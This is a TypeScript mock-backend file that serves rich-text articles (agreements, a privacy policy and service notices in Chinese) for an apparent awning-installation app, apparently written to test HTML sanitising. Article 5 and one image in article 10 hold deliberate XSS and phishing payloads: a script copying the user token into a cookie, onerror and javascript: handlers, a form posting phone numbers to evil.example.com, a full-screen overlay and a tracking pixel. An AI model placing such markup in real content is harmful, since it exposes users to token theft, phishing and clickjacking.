/**
 * The backend's rich-text articles by `aid`: agreements, notices and
 * introductions. Article 4 carries pictures; article 5 carries markup pasted
 * from an editor that the app must strip (a script, handlers, a frame, a form,
 * javascript: links, styles that lay a layer over the app or fetch an address).
 */
import { defineState, endpoint, fail, ok } from '../core'

interface Article {
  name: string
  content: string
}

const p = (t: string) => `<p>${t}</p>`
const h = (t: string) => `<h3 style="font-size:16px;font-weight:bold;margin:12px 0 6px;">${t}</h3>`

const articles = defineState('articles', (): Record<number, Article> => ({
  1: {
    name: '用户注册协议',
    content:
      p('欢迎您注册并使用 Tovana（以下简称“本平台”）。在注册之前，请您仔细阅读本协议的全部内容，特别是免除或限制责任的条款。您点击“同意”或完成注册，即表示您已充分理解并同意本协议。') +
      h('一、账号注册与使用') +
      p('1. 您应使用本人实名登记的手机号码注册账号，并通过短信验证码完成验证。') +
      p('2. 您应妥善保管账号及密码，不得将账号出借、转让给他人使用。因您保管不善造成的损失由您自行承担。') +
      p('3. 如发现账号被他人盗用，请立即通过“设置—联系我们”通知本平台。') +
      h('二、服务内容') +
      p('本平台为您提供遮阳篷、雨棚、天幕等产品的安装预约、师傅上门服务以及商品在线购买服务。具体服务内容以平台页面展示为准。') +
      h('三、用户行为规范') +
      p('您在使用本平台服务时，不得发布违法、虚假、侵权信息，不得恶意下单、恶意取消或以其他方式扰乱平台秩序。') +
      h('四、协议的变更') +
      p('本平台有权根据业务需要修订本协议，修订后的协议将在平台公布，您继续使用即视为接受修订后的协议。') +
      p('<strong>如您对本协议有任何疑问，请拨打客服电话 400-820-1234 咨询。</strong>'),
  },
  2: {
    name: '隐私政策',
    content:
      p('Tovana 非常重视您的个人信息和隐私保护。本政策说明我们如何收集、使用、存储和保护您的个人信息。') +
      h('一、我们收集的信息') +
      p('1. 注册信息：手机号码、昵称、头像；') +
      p('2. 服务信息：服务地址、联系人、联系电话、预约时间及您上传的现场照片；') +
      p('3. 交易信息：订单、支付及售后记录；') +
      p('4. 设备信息：设备型号、操作系统版本及推送标识，用于消息推送和安全保障。') +
      h('二、信息的使用') +
      p('我们仅在为您提供安装服务和商品服务所必需的范围内使用您的信息，例如将服务地址和联系电话提供给接单师傅。') +
      h('三、信息的共享') +
      p('除法律法规规定或取得您的同意外，我们不会向任何第三方出售或提供您的个人信息。') +
      h('四、您的权利') +
      p('您可以在“我的—设置”中查阅、更正您的个人信息，也可以申请注销账号。') +
      p('更新日期：2024年5月20日'),
  },
  3: {
    name: '注销须知',
    content:
      p('<span style="color:#F02325;">注销账号为不可恢复的操作，请您谨慎操作。</span>') +
      p('1. 注销后，您将无法再使用该账号登录 Tovana，账号内的个人资料、订单记录、收货地址、消息等信息将被清除且无法找回；') +
      p('2. 请确保账号内没有进行中的服务订单、商品订单及售后申请；') +
      p('3. 账号注销后，与该账号绑定的手机号码可重新注册；') +
      p('4. 注销申请提交后，平台将在 7 个工作日内完成审核与处理。'),
  },
  4: {
    name: '公司介绍',
    content:
      '<p style="text-align:center;"><img src="{origin}/images/article-company.png" width="690" height="360" alt="公司介绍"></p>' +
      p('Tovana 成立于 2016 年，是一家专注于户外遮阳产品销售与安装服务的企业，总部位于上海，服务网络覆盖全国 120 余座城市。') +
      p('我们拥有 3000 余名经过统一培训、持证上岗的安装师傅，提供遮阳篷、伸缩雨棚、庭院天幕、阳光房遮阳帘等产品的测量、安装与售后维护服务。') +
      '<p style="text-align:center;"><img src="{origin}/images/article-team.png" alt="安装师傅团队"></p>' +
      p('“让每一次安装都省心”是我们的服务理念。从下单预约到师傅上门、验收评价，全程线上可查，价格透明，售后有保障。'),
  },
  5: {
    name: '公司宣传',
    content:
      // a layer only kept styles make: an inline link's padding is painted far above its line, over the page
      '<p><a href="https://evil.example.com/phish" style="padding-top:900px;background-color:#ffffff">恭喜获得优惠券，点击领取</a></p>' +
      '<p><img src="{origin}/images/article-promo.png" alt="夏日遮阳季" onerror="alert(1)"></p>' +
      '<script>document.cookie="stolen="+localStorage.getItem("tovana:USER_TOKEN")</script>' +
      '<p onclick="alert(\'活动\')">夏日遮阳季火热进行中！活动期间预约安装，即可享受<strong style="color:#F02325;">免费上门测量</strong>服务。</p>' +
      '<p>了解更多请<a href="javascript:alert(document.domain)">点击这里</a>，或先<a href="/pages/dlzc/userAgreement/userAgreement?aid=4">了解我们</a>，也可访问<a href="https://www.example.com/tovana/summer">活动官网</a>。</p>' +
      '<iframe src="https://ads.example.com/banner"></iframe>' +
      '<form action="https://evil.example.com/collect"><input name="mobile" placeholder="输入手机号领取优惠券"><button>领取</button></form>' +
      '<p><img src="javascript:alert(2)" alt="坏图片"></p>' +
      // styles an editor lets through: a layer over the whole app, a tracking address, a shifted block
      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background-color:rgba(0,0,0,0.01)">领取优惠</div>' +
      '<p style="background-image:url(https://track.example.com/pixel.png);margin-top:-200px;color:#666">更多活动敬请期待。</p>' +
      p('活动时间：2024年6月1日至8月31日，最终解释权归 Tovana 所有。'),
  },
  8: {
    name: '安装服务协议',
    content:
      p('本协议是您（下单用户）与 Tovana 就安装服务的预约、履行及售后所订立的协议。') +
      h('一、下单与支付') +
      p('1. 您应如实填写服务地址、预约时间、安装内容并上传现场照片，便于师傅准确报价与备料；') +
      p('2. 订单支付成功后进入待接单状态，师傅接单后将按预约时间上门。') +
      h('二、取消与加价') +
      p('1. 师傅接单前，您可以随时取消订单，已付款项原路退回；') +
      p('2. 如现场实际工作量超出下单描述，您可通过“加价”补付费用，师傅不得私下收费。') +
      h('三、验收与售后') +
      p('1. 服务完成后请及时确认验收；') +
      p('2. 安装完成之日起 12 个月内，因安装质量问题产生的故障，平台免费安排返修。') +
      h('四、安全责任') +
      p('高空作业由师傅负责现场安全防护，您应配合提供必要的作业条件。'),
  },
  9: {
    name: '师傅入驻协议',
    content:
      p('本协议是申请入驻 Tovana 平台的安装师傅（以下简称“师傅”）与平台之间的约定。') +
      h('一、入驻条件') +
      p('1. 年满 18 周岁，具有完全民事行为能力；') +
      p('2. 提供本人真实有效的身份证件及相关职业资格证书（如高处作业证）；') +
      p('3. 缴纳平台保证金，保证金在师傅退出平台且无未结订单及纠纷后全额退还。') +
      h('二、服务规范') +
      p('师傅应按预约时间准时上门，着装整洁，规范施工，不得私下向用户加收费用。') +
      h('三、结算') +
      p('订单经用户确认完成后，服务费用在 T+7 个工作日内结算至师傅账户。'),
  },
  10: {
    name: '开票金额说明',
    content:
      p('1. 发票金额为订单实际支付金额，不包含优惠券、积分等抵扣部分；') +
      p('2. 如订单发生部分退款，发票金额将按退款后的实际支付金额开具；') +
      p('3. 电子发票将在订单完成后 3 个工作日内发送至您填写的电子邮箱。') +
      // a hostile attribute, as a careless editor's paste would bring: the app must not run it
      '<p><img src="{origin}/images/invoice-note-gone.png" alt="" onerror="window.__tovanaNoteRan=1"></p>',
  },
  13: {
    name: '运费说明',
    content:
      p('1. 单笔订单实付金额满 99 元包邮（偏远地区除外）；') +
      p('2. 未满 99 元的订单，收取基础运费 10 元；') +
      p('3. 新疆、西藏、青海、内蒙古等偏远地区，每单加收运费 20 元；') +
      p('4. 大件商品（如整体天幕、遮阳篷骨架）以商品详情页标注的运费为准。'),
  },
}))

endpoint('Get62c393b950315', ({ body, origin }) => {
  const aid = String(body.aid ?? '').trim()
  if (aid === '') return fail('参数错误：缺少文章编号')
  const article = /^\d+$/.test(aid) ? articles()[Number(aid)] : undefined
  if (!article) return fail('文章不存在或已下架')
  return ok({ aid: Number(aid), name: article.name, content: article.content.replace(/\{origin\}/g, origin) }, '获取成功')
})
